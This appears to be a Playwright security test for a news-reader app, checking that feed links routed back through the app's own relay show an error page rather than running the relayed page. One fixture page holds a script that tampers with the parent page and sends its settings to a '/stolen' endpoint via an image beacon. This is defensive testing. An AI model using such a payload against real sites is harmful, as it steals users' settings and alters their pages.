import http from 'node:http';
import path from 'node:path';

import type { Page } from '@playwright/test';

import { listenOnLoopback, type LoopbackServer } from '../test/support/loopbackServer';
import { type AppServer, ARTIFACTS, crashReports, expect, NO_ADS, openApp, serveApp, test } from './harness';

const NEWS_ROUTE = '/rss_1666876193_3346852d10';

/**
 * A feed host whose news links lead back into the app's own server: to its relay, under the address the app
 * is served on and under another loopback name of the same server, and through a link inside an outside page.
 * The relayed page tries what a page of the app's origin could do: read the settings, change the app's page
 * and send what it read home.
 */
interface FeedHost extends LoopbackServer {
  requests: string[];
}

async function startFeedHost(appUrl: () => string): Promise<FeedHost> {
  const requests: string[] = [];
  let base = '';
  const relayed = (host: string) => `${host}/__relay?url=${encodeURIComponent(`${base}/page.html`)}`;
  const item = (title: string, link: string, date: string) =>
    `<item><title>${title}</title><link>${link.replace(/&/g, '&amp;')}</link>` +
    `<pubDate>${date} 10:00:00 GMT</pubDate></item>`;
  const pages: Record<string, () => [string, string]> = {
    '/feed.xml': () => [
      'application/rss+xml',
      `<?xml version="1.0"?><rss version="2.0"><channel><title>Relay fixture</title>
      ${item('Through the relay', relayed(appUrl()), 'Thu, 09 Jan 2025')}
      ${item('Through another name of the app', relayed(appUrl().replace('127.0.0.1', 'localhost')), 'Wed, 08 Jan 2025')}
      ${item('An outside page', `${base}/outside.html`, 'Tue, 07 Jan 2025')}
      </channel></rss>`,
    ],
    '/page.html': () => [
      'text/html',
      `<!doctype html><html><body><h1 id="ran">Script ran</h1><script>
        try { parent.document.title = 'taken'; parent.document.body.dataset.taken = 'yes'; } catch (e) {}
        try { new Image().src = '${base}/stolen?' + encodeURIComponent(JSON.stringify(parent.__TIDEWIRE_SETTINGS__)); } catch (e) {}
      </script></body></html>`,
    ],
    '/outside.html': () => [
      'text/html',
      `<!doctype html><html><body><h1 id="headline">Outside page</h1>
      <a id="to-app" href="${relayed(appUrl())}">Into the app</a></body></html>`,
    ],
  };
  const server = http.createServer((req, res) => {
    const pathname = new URL(req.url ?? '/', 'http://x').pathname;
    requests.push(pathname);
    const page = pages[pathname];
    if (!page) return void res.writeHead(404).end();
    const [type, body] = page();
    res.writeHead(200, { 'content-type': type }).end(body);
  });
  const loopback = await listenOnLoopback(server);
  base = loopback.base;
  return { ...loopback, requests };
}

let feedHost: FeedHost;
let server: AppServer;

test.beforeAll(async () => {
  feedHost = await startFeedHost(() => server.url);
  server = await serveApp({ settings: { feedGadgets360: `${feedHost.base}/feed.xml` }, pageGlobals: NO_ADS });
});

test.afterAll(async () => {
  await server.close();
  await feedHost.close();
});

test.beforeEach(() => {
  feedHost.requests.length = 0;
});

test.afterEach(async ({ page }) => {
  expect(await crashReports(page)).toEqual([]);
  // Nothing a relayed page ran ever reached the app or sent its settings away.
  expect(await page.title()).not.toBe('taken');
  expect(await page.evaluate(() => document.body.dataset.taken)).toBeUndefined();
  expect(feedHost.requests).not.toContain('/stolen');
});

async function openCard(page: Page, title: string) {
  await openApp(page, server);
  await page.getByTestId(`dashboard-tile-${NEWS_ROUTE}`).first().click();
  const news = page.getByTestId(`screen-${NEWS_ROUTE}`).last();
  await news.getByTestId('news-card-title').filter({ hasText: title }).click();
  return page.getByTestId('screen-page').last();
}

for (const title of ['Through the relay', 'Through another name of the app']) {
  test(`a news card whose link leads to the app's own server shows the error page: ${title}`, async ({
    page,
  }) => {
    const webPage = await openCard(page, title);
    const frame = page.frameLocator('[data-testid="web-page-frame"]');
    await expect(frame.locator('h1')).toHaveText('Page not available');
    await expect(webPage.getByTestId('web-page-loading')).toHaveCount(0);
    await expect(frame.locator('#ran')).toHaveCount(0);
    // The page was never fetched for the frame.
    expect(feedHost.requests).not.toContain('/page.html');
    if (title === 'Through the relay') {
      await page.waitForTimeout(300);
      await page.screenshot({ path: path.join(ARTIFACTS, 'relay-link-error-page.png') });
    }
  });
}

test("a link inside a page that leads to the relay runs nothing of it and shows the app's error page", async ({
  page,
}) => {
  await openCard(page, 'An outside page');
  const frame = page.frameLocator('[data-testid="web-page-frame"]');
  await expect(frame.locator('#headline')).toHaveText('Outside page');
  await frame.locator('#to-app').click();
  await expect(frame.locator('#headline')).toHaveCount(0);
  await expect(frame.locator('h1')).toHaveText('Page not available');
  await expect(frame.locator('#ran')).toHaveCount(0);
  // The relay was never set off for the frame.
  expect(feedHost.requests).not.toContain('/page.html');
  await expect(page.getByTestId('screen-page')).toBeVisible();
  await page.screenshot({ path: path.join(ARTIFACTS, 'relay-link-inside-page.png') });
});
